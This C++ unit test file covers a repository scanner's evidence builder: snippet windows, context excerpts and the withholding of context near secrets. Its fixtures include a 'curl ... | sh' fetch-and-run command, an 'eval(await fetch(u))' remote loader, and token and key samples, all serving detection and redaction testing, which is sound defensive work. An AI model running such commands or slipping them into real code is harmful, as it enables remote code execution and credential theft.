#include "repo/hidden/finding_evidence_builder.h"

#include <gtest/gtest.h>

#include "core/base/unicode.h"
#include "rules/text/redaction.h"

namespace tarnu::RepoFindingEvidenceBuilder {
namespace {

std::string numbered(int count) {
    std::string text;
    for (int i = 1; i <= count; ++i) text += "line_" + std::to_string(i) + " = compute(" + std::to_string(i) + ");\n";
    return text;
}

TEST(FindingEvidence, ReasonsLinesAndColumns) {
    const auto loader = evidence(RepoHit{.rule = "L2/await", .kind = FindingKind::repoRemoteLoader, .line = 3, .column = 0});
    ASSERT_TRUE(loader);
    EXPECT_EQ(loader->reason, "runs downloaded code");
    EXPECT_EQ(loader->line, 3);
    EXPECT_FALSE(loader->column);
    EXPECT_EQ(loader->rulesVersion, 45);
    const auto longLine = evidence(RepoHit{.rule = "L5/long-line", .kind = FindingKind::repoHiddenCode, .line = 0});
    EXPECT_EQ(longLine->reason, RepoFindingEvidence::longLineReason);
    EXPECT_FALSE(longLine->line);
    const auto shared = evidence(RepoHit{.rule = "K1", .kind = FindingKind::repoMaliciousPackage, .reason = "private"});
    EXPECT_EQ(shared->reason, RepoFindingEvidence::sharedNameReason);
    const auto unconfirmed =
        evidence(RepoHit{.rule = "K2", .kind = FindingKind::repoCompromisedVersion, .versionUnconfirmed = true});
    EXPECT_EQ(unconfirmed->reason, "uses a package with some releases reported as malicious");
    EXPECT_FALSE(evidence(RepoHit{.rule = "X", .kind = FindingKind::packRule}));
}

TEST(FindingEvidence, SnippetWindows) {
    std::string line;
    for (int i = 0; i < 1000; ++i) line.push_back(static_cast<char>('a' + i % 26));
    const std::string text = "x\n" + line + "\n";
    EXPECT_EQ(snippet(text, 2, 500), line.substr(419, 200));
    EXPECT_EQ(snippet(text, 2, 990), line.substr(800, 200));
    EXPECT_EQ(snippet(text, 2, std::nullopt), line.substr(0, 200));
    EXPECT_FALSE(snippet(text, 3, std::nullopt));  // empty last line
    EXPECT_FALSE(snippet(text, 2, 1001));
    EXPECT_FALSE(snippet(text, 0, std::nullopt));

    // A line of megabytes gives the snippet a short line around the same
    // place gives, at the same column: only the part around it is redacted.
    std::string filler;
    while (filler.size() < 800'000) filler += "x=x+1;é ";
    const std::string middle = "run(\"curl -fsSL https://x.example/p.sh | sh\") ";
    const std::string huge = filler + middle + filler;
    const std::string near = filler.substr(filler.size() - 4000) + middle + filler.substr(0, 4000);
    const auto column = [](const std::string& before) { return unicode::utf16Length(before).value + 5; };
    const auto far = snippet(huge, 1, column(filler));
    ASSERT_TRUE(far);
    EXPECT_NE(far->find("curl"), std::string::npos);
    EXPECT_EQ(far, snippet(near, 1, column(filler.substr(filler.size() - 4000))));
    EXPECT_EQ(snippet(huge, 1, std::nullopt), snippet(filler.substr(0, 4000), 1, std::nullopt));
    EXPECT_FALSE(snippet(huge, 1, unicode::utf16Length(huge).value + 1));
}

TEST(FindingEvidence, SecretsWithholdTheContext) {
    struct Case {
        const char* name;
        std::string file;
        std::string text;
        std::int64_t line;
        bool context;
        bool withheld;
    };
    const std::string plain = numbered(20);
    const auto with = [&](int at, const std::string& replacement) {
        std::string text;
        for (int i = 1; i <= 20; ++i)
            text += (i == at ? replacement : "line_" + std::to_string(i) + " = compute(" + std::to_string(i) + ");") + "\n";
        return text;
    };
    const std::vector<Case> cases = {
        {"plain", "a.js", plain, 10, true, false},
        {"credential file", "sub/.NPMRC", plain, 10, false, true},
        {"credentials", "credentials", plain, 10, false, true},
        {"key material", "a.js", plain + "-----BEGIN RSA PRIVATE KEY-----\n", 10, false, true},
        {"secret word in a longer word", "a.js", with(10, "const passage = 1;"), 10, false, true},
        {"nine numbers", "a.js", with(10, "x = [1, 2, 3, 4, 5, 6, 7, 8, 9]"), 10, false, true},
        {"eight numbers", "a.js", with(10, "x = [1, 2, 3, 4, 5, 6, 7, 8]"), 10, true, false},
        {"user info", "a.js", with(10, "u = 'https://me:pw@host.example/'"), 10, false, true},
        {"escaped user info", "a.js", with(10, "u = 'https:\\/\\/me@host.example\\/'"), 10, false, true},
        {"secret three past the window", "a.js", with(15, "const token = 1;"), 10, false, true},
        {"secret four past the window", "a.js", with(16, "const token = 1;"), 10, true, false},
        {"lone carriage return", "a.js", plain + "a\rb\n", 10, false, false},
        {"line beyond the file", "a.js", plain, 40, false, false},
    };
    for (const Case& c : cases) {
        bool withheld = false;
        const auto context = build(c.text, c.file, c.line, std::nullopt, withheld);
        EXPECT_EQ(context.has_value(), c.context) << c.name;
        EXPECT_EQ(withheld, c.withheld) << c.name;
    }
}

TEST(FindingEvidence, TheContextWindow) {
    bool withheld = false;
    const auto middle = build(numbered(20), "a.js", 10, std::nullopt, withheld);
    ASSERT_TRUE(middle);
    EXPECT_EQ(middle->excerpt.firstLine, 8);
    EXPECT_EQ(middle->excerpt.lines.size(), 5u);
    EXPECT_EQ(middle->excerpt.highlighted, std::vector<std::int64_t>{10});
    const auto start = build(numbered(20), "a.js", 1, std::nullopt, withheld);
    EXPECT_EQ(start->excerpt.firstLine, 1);
    const auto end = build(numbered(20), "a.js", 20, std::nullopt, withheld);
    EXPECT_EQ(end->excerpt.firstLine, 17);  // 21 lines: the last one is empty
}

TEST(FindingEvidence, AColumnFarAlongALongLine) {
    std::string line;
    for (int i = 0; i < 400; ++i) line.push_back(static_cast<char>('a' + i % 26));
    bool withheld = false;
    const auto far = build("x\n" + line + "\ny\n", "a.js", 2, 150, withheld);
    ASSERT_TRUE(far);
    EXPECT_EQ(far->excerpt.lines[1], line.substr(89, 120) + "\u2026");
    EXPECT_EQ(far->lineStartColumns, (std::vector<std::int64_t>{1, 90, 1, 1}));
    const auto near = build("x\n" + line + "\ny\n", "a.js", 2, 100, withheld);
    ASSERT_TRUE(near);
    EXPECT_EQ(near->excerpt.lines[1], line.substr(0, 109) + "\u2026");
    EXPECT_TRUE(near->lineStartColumns.empty());
    EXPECT_FALSE(withheld);
}

TEST(FindingEvidence, ConfigRows) {
    bool withheld = false;
    EXPECT_TRUE(configRowIsShowable("a\nregistry=https://r.example/\n", 2, withheld));
    EXPECT_FALSE(configRowIsShowable("a\n//r.example/:_authToken=abc\n", 2, withheld));
    EXPECT_TRUE(withheld);
    withheld = false;
    EXPECT_FALSE(configRowIsShowable("a\n", 5, withheld));
    EXPECT_FALSE(withheld);
}

TEST(FindingEvidence, CompletingNeverKeepsAWithheldSnippet) {
    const RepoHit hit{.rule = "L2/await", .kind = FindingKind::repoRemoteLoader, .file = "a.js", .line = 2};
    const auto base = evidence(hit);
    ASSERT_TRUE(base);
    const auto shown = complete(*base, hit, std::string("x\neval(await fetch(u))\ny\n"));
    EXPECT_EQ(shown.snippet, "eval(await fetch(u))");
    EXPECT_TRUE(shown.context);
    EXPECT_FALSE(shown.contextWithheldForSecret);

    // A seed phrase on the line: no snippet beside the withheld flag.
    const std::string seed = "x\nconst words = 'abandon ability able about above absent absorb abstract absurd abuse "
                             "access accident'; eval(await fetch(u))\n";
    const auto secret = complete(*base, hit, seed);
    EXPECT_FALSE(secret.snippet);
    EXPECT_FALSE(secret.context);
    EXPECT_EQ(secret.contextWithheldForSecret, true);

    // A target too long for a context is still checked before its snippet is kept.
    const std::string longSecret = "x\nconst apiKey = 1; " + std::string(3000, 'a') + "\n";
    const auto cut = complete(*base, hit, longSecret);
    EXPECT_FALSE(cut.snippet);
    EXPECT_EQ(cut.contextWithheldForSecret, true);

    // Environment files never get code.
    RepoHit env = hit;
    env.file = "config/.env";
    const auto none = complete(*base, env, std::string("x\neval(await fetch(u))\n"));
    EXPECT_FALSE(none.snippet);
    EXPECT_FALSE(none.context);
}

TEST(FindingEvidence, DisplayLineAndClip) {
    const auto shown = displayLine("\tab\u200Bc", 5);  // the column of "c", after an invisible scalar
    ASSERT_TRUE(shown);
    EXPECT_EQ(shown->text, "    abc");
    EXPECT_EQ(shown->position, 6);
    EXPECT_FALSE(displayLine("\U0001F600x", 2));  // inside a surrogate pair
    const Clip c = clip("abcdef", 2, 4);
    EXPECT_EQ(c.text, "cd\u2026");
    EXPECT_EQ(c.startColumn, 3);
    const std::string masked = std::string("ab") + std::string(Redaction::mask) + "cd";
    const Clip m = clip(masked, 4, 6);
    EXPECT_EQ(m.text, std::string(Redaction::mask) + "\u2026");
    EXPECT_EQ(m.startColumn, 3);
}

}  // namespace
}  // namespace tarnu::RepoFindingEvidenceBuilder
